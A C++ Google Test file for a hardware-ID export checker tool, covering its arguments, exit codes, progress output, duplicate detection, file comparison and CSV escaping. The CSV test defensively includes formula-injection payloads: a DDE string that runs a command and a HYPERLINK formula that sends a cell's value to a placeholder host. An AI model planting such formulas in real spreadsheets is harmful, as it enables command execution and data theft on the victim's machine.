// The checker's decisions over files held in memory: its arguments, its exit codes, the CSV quoting,
// the progress line, --duplicates and --same. The real files and streams are the CLI test's part.
#include <gtest/gtest.h>

#include <map>

#include "checker.h"
#include "export_file_reader.h"

namespace {

std::map<NativePath, std::string> gFiles;
std::string gOut;
std::string gErr;
bool gTerminal = false;
std::uint64_t gNow = 0;
std::uint64_t gStep = 0;  // milliseconds each reading of the clock advances it

NativePath Native(std::string_view text) { return NativePath(text.begin(), text.end()); }

CheckerSystem FakeSystem() {
  CheckerSystem system;
  system.collectFiles = [](const NativePath& argument, std::vector<FoundFile>& files) {
    // A "folder" is every file whose name starts with it and a slash.
    const NativePath folder = argument + PathChar('/');
    bool any = false;
    for (const auto& [path, bytes] : gFiles) {
      if (path == argument || path.starts_with(folder)) {
        files.push_back({path, std::string(path.begin(), path.end()), {}, path == argument});
        any = true;
      }
    }
    if (!any && argument != Native("empty"))
      files.push_back({argument, std::string(argument.begin(), argument.end()), "no such file or folder", true});
  };
  system.readFile = [](const NativePath& path, std::size_t, bool) {
    FileRead read;
    const auto it = gFiles.find(path);
    if (it == gFiles.end()) {
      read.error = "no such file or folder";
    } else {
      read.bytes = it->second;
      read.size = read.bytes.size();
    }
    return read;
  };
  system.writeOut = [](std::string_view text) { gOut += text; };
  system.writeErr = [](std::string_view text) { gErr += text; };
  system.stderrIsTerminal = [] { return gTerminal; };
  system.milliseconds = [] { return gNow += gStep; };
  return system;
}

int RunWith(const std::vector<std::string>& texts) {
  std::vector<Argument> arguments;
  for (const std::string& text : texts) arguments.push_back({text, Native(text)});
  gOut.clear();
  gErr.clear();
  return RunChecker(arguments, FakeSystem());
}

std::string Export(std::string_view name, std::string_view email, std::string_view hwid,
                   std::string_view windows = "Windows 10.0 build 19045") {
  return "Format=MVX-HWID-1\r\nProduct=Tarnix J2534 PassThru\r\nName=" + std::string(name) +
         "\r\nEmail=" + std::string(email) + "\r\nPhone=\r\nHWID=" + std::string(hwid) +
         "\r\nWindows=" + std::string(windows) + "\r\nCreated=2026-12-07T12:08:40Z\r\n";
}

const std::string kHwidA(64, 'a');
const std::string kHwidB(64, 'b');
const std::string kDigest1(64, '1');
const std::string kDigest2(64, '2');

std::string Report(const std::string& hwid, const std::string& guidDigest, const std::string& cpuState = "read") {
  return R"({"hwid":")" + hwid + R"(","components":{"GUID":{"state":"read","digest":")" + guidDigest +
         R"("},"SYSUUID":{"state":"read","digest":")" + kDigest1 + R"("},"CPU":{"state":")" + cpuState +
         R"(","digest":")" + kDigest1 +
         R"("}},"windows":"Windows 10.0 build 19045","hypervisor":{"present":false,"vendor":null},)"
         R"("system":{"manufacturer":"Example","product":"Board"}})";
}

class Checker : public testing::Test {
 protected:
  void SetUp() override {
    gFiles.clear();
    gTerminal = false;
    gNow = 0;
    gStep = 0;
  }
};

struct ArgumentsCase {
  const char* name;
  std::vector<std::string> arguments;
  int exitCode;
  std::string_view out;  // a part of stdout
  std::string_view err;  // a part of stderr
};
void PrintTo(const ArgumentsCase& c, std::ostream* os) { *os << c.name; }

const ArgumentsCase kArgumentsCases[] = {
    {"Nothing", {}, kExitUsage, "", "no file or folder given"},
    {"UnknownOption", {"--jsn", "mail"}, kExitUsage, "", "unknown option --jsn"},
    {"TwoOutputs", {"--json", "--csv", "mail"}, kExitUsage, "", "exclude each other"},
    {"SameWithOneFile", {"--same", "mail/a.mvhwid"}, kExitUsage, "", "exactly two files"},
    {"SameWithThreeFiles", {"--same", "mail/a.mvhwid", "mail/b.txt", "mail/c.txt"}, kExitUsage, "", "exactly two"},
    {"SameWithAnOutput", {"--same", "--json", "mail/a.mvhwid", "mail/b.txt"}, kExitUsage, "", "no other option"},
    {"DuplicatesAsCsv", {"--duplicates", "--csv", "mail"}, kExitUsage, "", "without --csv"},
    {"Help", {"--help"}, kExitAllReadable, "usage: mvhwid-check", ""},
    {"Version", {"--version"}, kExitAllReadable, "mvhwid-check 1.", ""},
    {"AllReadable", {"mail/a.mvhwid", "mail/b.txt"}, kExitAllReadable, "mail/b.txt: readable: aaaa", ""},
    {"OneInvalid", {"mail"}, kExitSomeInvalid, "mail/c.txt:6:9: invalid: the HWID has 3 characters", ""},
    {"MissingPath", {"mail/a.mvhwid", "nowhere"}, kExitSomeInvalid, "nowhere: invalid: no such file", ""},
    {"OptionsEnded", {"--", "--json"}, kExitSomeInvalid, "--json: invalid: no such file", ""},
    {"EmptyFolder",
     {"mail/a.mvhwid", "empty"},
     kExitAllReadable,
     "mail/a.mvhwid: valid",
     "no *.mvhwid or *.txt files in empty"},
};

class CheckerArguments : public Checker, public testing::WithParamInterface<ArgumentsCase> {};

TEST_P(CheckerArguments, GiveTheirExitCodeAndMessage) {
  gFiles[Native("mail/a.mvhwid")] = Export("Anna", "anna@example.com", kHwidA);
  gFiles[Native("mail/b.txt")] = "\xEF\xBB\xBF" + Export("Anna", "anna@example.com", kHwidA);
  gFiles[Native("mail/c.txt")] = Export("Bob", "bob@example.com", "abc");
  const ArgumentsCase& c = GetParam();
  EXPECT_EQ(RunWith(c.arguments), c.exitCode) << gErr;
  EXPECT_NE(gOut.find(c.out), std::string::npos) << gOut;
  EXPECT_NE(gErr.find(c.err), std::string::npos) << gErr;
  if (c.exitCode == kExitUsage) {
    EXPECT_EQ(gOut, "");
  }
  if (c.err.empty()) {
    EXPECT_EQ(gErr, "");
  }
}

INSTANTIATE_TEST_SUITE_P(Checker, CheckerArguments, testing::ValuesIn(kArgumentsCases),
                         [](const testing::TestParamInfo<ArgumentsCase>& row) { return row.param.name; });

TEST(CsvField, QuotesWhatRfc4180RequiresAndDefusesFormulas) {
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"", ""},
      {"Anna Berg", "Anna Berg"},
      {"Berg, Anna", "\"Berg, Anna\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"lone\rcr", "\"lone\rcr\""},
      {"J\xC3\xBCrgen", "J\xC3\xBCrgen"},
      {"=1+2", "'=1+2"},
      {"+49 30 1234567", "'+49 30 1234567"},
      {"-1", "'-1"},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"=HYPERLINK(\"https://x.example/?d=\"&E3,\"Open\")",
       "\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&E3,\"\"Open\"\")\""},
      {"a=1", "a=1"},
      {"'=1", "'=1"},
  };
  for (const auto& [text, expected] : cases) EXPECT_EQ(CsvField(text), expected) << text;
}

TEST_F(Checker, ShowsProgressOnlyOnATerminalAndOnlyWhenSlow) {
  for (int i = 0; i < 50; ++i) gFiles[Native("mail/" + std::to_string(100 + i) + ".txt")] = "x";
  struct {
    bool terminal;
    std::uint64_t step;
    bool shown;
  } const cases[] = {{true, 50, true}, {false, 50, false}, {true, 0, false}};
  for (const auto& c : cases) {
    gTerminal = c.terminal;
    gStep = c.step;
    RunWith({"--json", "mail"});
    EXPECT_EQ(gErr.find("\rchecked ") != std::string::npos, c.shown) << c.terminal << " " << c.step;
    EXPECT_EQ(gOut.find("checked"), std::string::npos) << "never in the output";
    if (c.shown) {
      EXPECT_NE(gErr.find(" of 50 files"), std::string::npos);
      EXPECT_EQ(gErr.back(), '\r') << "the line is cleared at the end";
    }
  }
}

TEST_F(Checker, ListsHwidsSharedBetweenCustomers) {
  gFiles[Native("mail/1.mvhwid")] = Export("Anna Berg", "anna@example.com", kHwidA);
  gFiles[Native("mail/2.mvhwid")] = Export("Carl Dahl", "carl@example.com", kHwidA);
  gFiles[Native("mail/3.mvhwid")] = Export("anna berg", "ANNA@example.com", kHwidB);  // one customer twice
  gFiles[Native("mail/4.mvhwid")] = Export("Anna Berg", "anna@example.com", kHwidB);
  gFiles[Native("mail/5.mvhwid")] = Export("Eve", "eve@example.com", "");  // no HWID: nothing to share
  gFiles[Native("mail/6.mvhwid")] = Export("Fay", "fay@example.com", "");

  EXPECT_EQ(RunWith({"--duplicates", "mail"}), kExitAllReadable);
  EXPECT_EQ(gOut, kHwidA + ": 2 files from 2 customers\n" +
                      "  mail/1.mvhwid  Anna Berg <anna@example.com>  2026-12-07T12:08:40Z\n" +
                      "  mail/2.mvhwid  Carl Dahl <carl@example.com>  2026-12-07T12:08:40Z\n");

  EXPECT_EQ(RunWith({"--duplicates", "--json", "mail"}), kExitAllReadable);
  EXPECT_EQ(gOut.find(R"({"hwid":")" + kHwidA + R"(","customers":2,"files":[{"path":"mail/1.mvhwid")"), 0u) << gOut;

  gFiles[Native("mail/7.txt")] = "junk";
  EXPECT_EQ(RunWith({"--duplicates", "mail/3.mvhwid", "mail/4.mvhwid", "mail/7.txt"}), kExitSomeInvalid);
  EXPECT_EQ(gOut, "no HWID appears in files of different customers\n");
  EXPECT_NE(gErr.find("mail/7.txt:1:1: invalid"), std::string::npos) << gErr;
}

struct SameCase {
  const char* name;
  std::string first;
  std::string second;
  int exitCode;
  std::vector<std::string> out;  // parts of stdout, in order
  std::string_view err = {};
};
void PrintTo(const SameCase& c, std::ostream* os) { *os << c.name; }

const SameCase kSameCases[] = {
    {"SameExport",
     Export("Anna", "a@example.com", kHwidA),
     "\xEF\xBB\xBF" +
         Export("Anna", "a@example.com", "AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA"),
     kExitAllReadable,
     {"HWID: same " + kHwidA, "Windows: same, Windows 10.0 build 19045"}},
    {"ExportsAfterAReinstall",
     Export("Anna", "a@example.com", kHwidA),
     Export("Anna", "a@example.com", kHwidB, "Windows 10.0 build 22631"),
     kExitSomeInvalid,
     {"HWID: different\n  A " + kHwidA + "\n  B " + kHwidB,
      "Windows: changed from Windows 10.0 build 19045 to Windows 10.0 build 22631", "most likely reinstalled"}},
    {"ExportsAfterAHardwareChange",
     Export("Anna", "a@example.com", kHwidA),
     Export("Anna", "a@example.com", kHwidB),
     kExitSomeInvalid,
     {"HWID: different", "Windows: same", "Windows did not change"}},
    {"ReportsAfterAReinstall",
     Report(kHwidA, kDigest1),
     Report(kHwidB, kDigest2),
     kExitSomeInvalid,
     {"(report)", "HWID: different", "GUID: changed (read -> read): Windows was reinstalled", "SYSUUID: same (read)",
      "CPU: same (read)"}},
    {"ReportsAfterACpuSwapToAPlaceholder",
     Report(kHwidA, kDigest1),
     Report(kHwidB, kDigest1, "placeholder"),
     kExitSomeInvalid,
     {"GUID: same", "CPU: changed (read -> placeholder): the processor was replaced"}},
    {"SameReports", Report(kHwidA, kDigest1), "\n " + Report(kHwidA, kDigest1), kExitAllReadable, {"HWID: same"}},
    {"ReportAgainstExport",
     Report(kHwidA, kDigest1),
     Export("Anna", "a@example.com", kHwidA),
     kExitAllReadable,
     {"(report)", "(export)", "HWID: same", "Windows: same"}},
    {"InvalidExport",
     Export("Anna", "a@example.com", "abc"),
     Export("Anna", "a@example.com", kHwidA),
     kExitUsage,
     {},
     "mail/a: not a readable .mvhwid file: line 6, column 9"},
    {"ExportWithoutHwid",
     Export("Anna", "a@example.com", kHwidA),
     Export("Anna", "a@example.com", ""),
     kExitUsage,
     {},
     "mail/b: no HWID: the customer's hashing provider failed"},
    {"NotJson", "{\"hwid\": ", Report(kHwidA, kDigest1), kExitUsage, {}, "mail/a: neither"},
    {"ReportWithoutComponent",
     R"({"hwid":")" + kHwidA + R"(","components":{"GUID":{}}})",
     Report(kHwidA, kDigest1),
     kExitUsage,
     {},
     "lacks its state or digest"},
    {"ReportWithWrongTypes", R"({"hwid":42,"components":[]})", Report(kHwidA, kDigest1), kExitUsage, {}, "no HWID"},
};

class CheckerSame : public Checker, public testing::WithParamInterface<SameCase> {};

TEST_P(CheckerSame, ComparesTwoFiles) {
  const SameCase& c = GetParam();
  gFiles[Native("mail/a")] = c.first;
  gFiles[Native("mail/b")] = c.second;
  EXPECT_EQ(RunWith({"--same", "mail/a", "mail/b"}), c.exitCode) << gOut << gErr;
  std::size_t at = 0;
  for (const std::string& part : c.out) {
    at = gOut.find(part, at);
    ASSERT_NE(at, std::string::npos) << part << "\nin:\n" << gOut;
  }
  EXPECT_NE(gErr.find(c.err), std::string::npos) << gErr;
  if (c.exitCode == kExitUsage) {
    EXPECT_EQ(gOut, "");
  }
}

TEST_F(Checker, SameRefusesAMissingFile) {
  gFiles[Native("mail/a")] = Export("Anna", "a@example.com", kHwidA);
  EXPECT_EQ(RunWith({"--same", "mail/a", "mail/gone"}), kExitUsage);
  EXPECT_NE(gErr.find("mail/gone: no such file"), std::string::npos) << gErr;
}

INSTANTIATE_TEST_SUITE_P(Checker, CheckerSame, testing::ValuesIn(kSameCases),
                         [](const testing::TestParamInfo<SameCase>& row) { return row.param.name; });

}  // namespace
